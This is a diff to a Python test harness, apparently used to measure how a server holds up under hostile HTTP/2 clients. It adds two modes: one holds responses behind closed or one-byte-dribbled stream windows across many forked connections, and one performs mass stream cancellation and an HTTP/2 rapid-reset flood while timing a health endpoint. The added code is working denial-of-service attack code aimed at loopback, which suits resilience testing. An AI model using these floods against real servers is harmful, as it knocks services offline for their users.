@@ -94,6 +94,20 @@ itself. HTTP/2 is spoken through python3-h2
       per round the statuses, the time to the last answer, the CPU time and
       peak RSS of process PID meanwhile.
 
+  hostile_clients.py h2hold HOST PORT TOKEN_FILE CONNS STREAMS PATH WINDOW HOLD
+      CONNS HTTP/2 connections (one process each), each opening STREAMS
+      GET PATH with a stream window of WINDOW: 0 never opened, 1 opened
+      again by one byte a stream every 0.2 s (a dribble). Prints "ready",
+      holds HOLD seconds, then closes every connection and prints the
+      answers begun and the bytes taken.
+
+  hostile_clients.py h2cancel HOST PORT TOKEN_FILE STREAMS PATH SECONDS PID
+      STREAMS GET PATH on one HTTP/2 connection, each reset (CANCEL) once its
+      first DATA has come; prints process PID's CPU time over them (the
+      cancels and 3 s after). Then, for SECONDS, a rapid reset: rounds of
+      100 streams of PATH opened and reset at once, while GET /health is
+      timed every 0.1 s on a connection of its own; prints those times.
+
 Modes that take a second address bind that client there (OTHER_ADDR must be
 a loopback address too; 127.0.0.2 works on Linux without setup).
 """
@@ -882,6 +896,16 @@ def silent_attack(host, port, conns, seconds, other):
 
 # ---- (j) memory of idle TLS connections -----------------------------------------------------
 
+def cpu_seconds(pid):
+    """The CPU time (user and system) of process pid so far, in seconds."""
+    try:
+        with open(f"/proc/{pid}/stat") as f:
+            fields = f.read().rsplit(")", 1)[1].split()
+        return (int(fields[11]) + int(fields[12])) / os.sysconf("SC_CLK_TCK")
+    except (OSError, IndexError, ValueError):
+        return 0.0
+
+
 def rss_kb(pid):
     try:
         with open(f"/proc/{pid}/status") as f:
@@ -1090,15 +1114,6 @@ def login_bodies_q(size):
     return [("lists", lists), ("zeros", zeros), (f"{n} members", b"".join(keys)), ("a member of lists", member)]
 
 
-def cpu_seconds_q(pid):
-    try:
-        with open(f"/proc/{pid}/stat") as f:
-            fields = f.read().rsplit(")", 1)[1].split()
-        return (int(fields[11]) + int(fields[12])) / os.sysconf("SC_CLK_TCK")
-    except (OSError, IndexError, ValueError):
-        return 0.0
-
-
 def logins_round_q(host, port, pid, bodies, sources):
     """Sends one body per source at once; returns (statuses, seconds, cpu seconds, peak RSS MB)."""
     statuses, lock = {}, threading.Lock()
@@ -1128,14 +1143,14 @@ def logins_round_q(host, port, pid, bodies, sources):
 
     watcher = threading.Thread(target=watch, daemon=True)
     watcher.start()
-    cpu0, t0 = cpu_seconds_q(pid), time.monotonic()
+    cpu0, t0 = cpu_seconds(pid), time.monotonic()
     threads = [threading.Thread(target=one, args=(i, name, body), daemon=True)
                for i, (name, body) in enumerate(bodies)]
     for t in threads:
         t.start()
     for t in threads:
         t.join(90)
-    elapsed, cpu = time.monotonic() - t0, cpu_seconds_q(pid) - cpu0
+    elapsed, cpu = time.monotonic() - t0, cpu_seconds(pid) - cpu0
     done.set()
     watcher.join(1)
     return statuses, elapsed, cpu, peak[0] // 1024
@@ -1168,9 +1183,184 @@ def logins_attack_q(host, port, pid, rounds):
     print(f"RSS at the end {rss_kb(pid) // 1024} MB", flush=True)
 
 
+# ---- (m, n, o) answers held behind closed or dribbled windows -----------------------------
+
+def h2hold_one(host, port, token, streams, path, window, hold):
+    """One connection of h2hold; returns (answers begun, bytes taken)."""
+    s = tls_socket(host, port, "h2", timeout=15)
+    conn = h2_connection(initial_window=window)
+    handshake(s, conn, timeout=15)
+    conn.increment_flow_control_window(1 << 30)  # the connection's: only the streams are held
+    auth = [(b"authorization", b"Bearer " + token.encode())]
+    sids = []
+    for _ in range(streams):
+        sid = conn.get_next_available_stream_id()
+        conn.send_headers(sid, request_headers(host, port, path, auth), end_stream=True)
+        sids.append(sid)
+    s.sendall(conn.data_to_send())
+    begun, taken = 0, 0
+    deadline = time.monotonic() + hold
+    next_drip = time.monotonic() + 0.2
+    s.settimeout(0.2)
+    try:
+        while time.monotonic() < deadline:
+            try:
+                data = s.recv(65536)
+                if not data:
+                    break
+                for e in conn.receive_data(data):
+                    if isinstance(e, h2.events.ResponseReceived):
+                        begun += 1
+                    elif isinstance(e, h2.events.DataReceived):
+                        taken += len(e.data)
+            except (socket.timeout, ssl.SSLWantReadError):
+                pass
+            if window == 1 and time.monotonic() >= next_drip:
+                next_drip += 0.2
+                for sid in sids:
+                    try:
+                        conn.increment_flow_control_window(1, stream_id=sid)
+                    except (h2.exceptions.StreamClosedError, h2.exceptions.ProtocolError, KeyError):
+                        pass
+            out = conn.data_to_send()
+            if out:
+                s.sendall(out)
+    except (OSError, ssl.SSLError, h2.exceptions.ProtocolError):
+        pass
+    finally:
+        s.close()
+    return begun, taken
+
+
+def h2hold_attack(host, port, token, conns, streams, path, window, hold):
+    readers = []
+    for _ in range(conns):
+        r, w = os.pipe()
+        pid = os.fork()
+        if pid == 0:
+            os.close(r)
+            try:
+                res = h2hold_one(host, port, token, streams, path, window, hold)
+            except Exception as e:
+                print(f"connection failed: {type(e).__name__}: {e}", flush=True)
+                res = (0, 0)
+            os.write(w, json.dumps(res).encode())
+            os._exit(0)
+        os.close(w)
+        readers.append((pid, r))
+    time.sleep(2)
+    print(f"ready ({conns} connections x {streams} streams of {path}, window {window}, held {hold:.0f} s)", flush=True)
+    begun, taken = 0, 0
+    for pid, r in readers:
+        with os.fdopen(r) as f:
+            text = f.read()
+        os.waitpid(pid, 0)
+        if text:
+            b, t = json.loads(text)
+            begun, taken = begun + b, taken + t
+    print(f"closed: {begun} answers begun, {taken} bytes taken by the client", flush=True)
+
+
+# ---- (p) cancelled streams and a rapid reset of a large answer -----------------------------
+
+def h2cancel_attack(host, port, token, streams, path, seconds, pid):
+    auth = [(b"authorization", b"Bearer " + token.encode())]
+    s = tls_socket(host, port, "h2", timeout=15)
+    conn = h2_connection()
+    handshake(s, conn, timeout=15)
+    conn.increment_flow_control_window(1 << 30)  # the connection's: every stream gets its first DATA
+    s.sendall(conn.data_to_send())
+    cpu0 = cpu_seconds(pid)
+    t0 = time.monotonic()
+    sids = []
+    for _ in range(streams):
+        sid = conn.get_next_available_stream_id()
+        conn.send_headers(sid, request_headers(host, port, path, auth), end_stream=True)
+        sids.append(sid)
+    s.sendall(conn.data_to_send())
+    print("ready", flush=True)
+    started = set()
+    s.settimeout(0.5)
+    deadline = time.monotonic() + 60
+    try:
+        while len(started) < streams and time.monotonic() < deadline:
+            try:
+                data = s.recv(65536)
+            except (socket.timeout, ssl.SSLWantReadError):
+                continue
+            if not data:
+                break
+            for e in conn.receive_data(data):
+                if isinstance(e, h2.events.DataReceived) and e.stream_id not in started:
+                    started.add(e.stream_id)
+                    conn.reset_stream(e.stream_id, error_code=0x8)
+            s.sendall(conn.data_to_send())
+    except (OSError, ssl.SSLError, h2.exceptions.ProtocolError) as e:
+        print(f"connection ended: {type(e).__name__}", flush=True)
+    took = time.monotonic() - t0
+    drain(s, 3)
+    s.close()
+    print(f"{len(started)}/{streams} streams cancelled after their first DATA in {took:.1f} s: "
+          f"agent CPU {cpu_seconds(pid) - cpu0:.2f} s (the cancels and 3 s after)", flush=True)
+
+    # The rapid reset, with /health timed meanwhile.
+    stop = threading.Event()
+    times, failed = [], [0]
+
+    def sample():
+        while not stop.is_set():
+            try:
+                status, t = get_health(host, port, source="127.0.0.3", timeout=5)
+                if status == 200:
+                    times.append(t)
+                else:
+                    failed[0] += 1
+            except (OSError, ssl.SSLError, ConnectionError, ValueError):
+                failed[0] += 1
+            time.sleep(0.1)
+
+    sampler = threading.Thread(target=sample, daemon=True)
+    sampler.start()
+    sent, conns_used = 0, 0
+    cpu1 = cpu_seconds(pid)
+    end = time.monotonic() + seconds
+    while time.monotonic() < end:
+        try:
+            s = tls_socket(host, port, "h2", timeout=10)
+            conn = h2_connection()
+            handshake(s, conn)
+            conns_used += 1
+            while time.monotonic() < end:
+                for _ in range(100):
+                    sid = conn.get_next_available_stream_id()
+                    conn.send_headers(sid, request_headers(host, port, path, auth), end_stream=True)
+                    conn.reset_stream(sid, error_code=0x8)
+                    sent += 1
+                s.sendall(conn.data_to_send())
+                while select.select([s], [], [], 0)[0] or s.pending():
+                    data = s.recv(65536)
+                    if not data:
+                        raise ConnectionError("closed")
+                    conn.receive_data(data)
+                time.sleep(0.01)
+        except (OSError, ssl.SSLError, ConnectionError, TimeoutError, RuntimeError, h2.exceptions.ProtocolError,
+                h2.exceptions.NoAvailableStreamIDError, h2.exceptions.TooManyStreamsError):
+            time.sleep(0.1)
+        finally:
+            try:
+                s.close()
+            except (OSError, UnboundLocalError):
+                pass
+    stop.set()
+    sampler.join(6)
+    print(f"rapid reset: {sent} streams over {conns_used} connections in {seconds:.0f} s, agent CPU "
+          f"{cpu_seconds(pid) - cpu1:.2f} s; /health meanwhile: {len(times)} answered, {failed[0]} failed; "
+          f"{stats(times)}", flush=True)
+
+
 def main(argv):
     modes = ("headers", "zerowindow", "resets", "streams", "heads", "bodies", "keepalive", "silent", "idle",
-             "h2fetch", "stall", "logins", "framing")
+             "h2fetch", "stall", "logins", "framing", "h2hold", "h2cancel")
     if len(argv) < 4 or argv[1] not in modes:
         sys.exit(__doc__)
     host, port = argv[2], int(argv[3])
@@ -1210,6 +1400,10 @@ def main(argv):
         idle_attack(host, port, int(a[0]), int(a[1]))
     elif mode == "h2fetch":
         h2fetch_attack(host, port, token(a[0]), int(a[1]), int(a[2]), a[3])
+    elif mode == "h2hold":
+        h2hold_attack(host, port, token(a[0]), int(a[1]), int(a[2]), a[3], int(a[4]), float(a[5]))
+    elif mode == "h2cancel":
+        h2cancel_attack(host, port, token(a[0]), int(a[1]), a[2], float(a[3]), int(a[4]))
     elif mode == "logins":
         logins_attack_q(host, port, int(a[0]), int(a[1]))
     else:
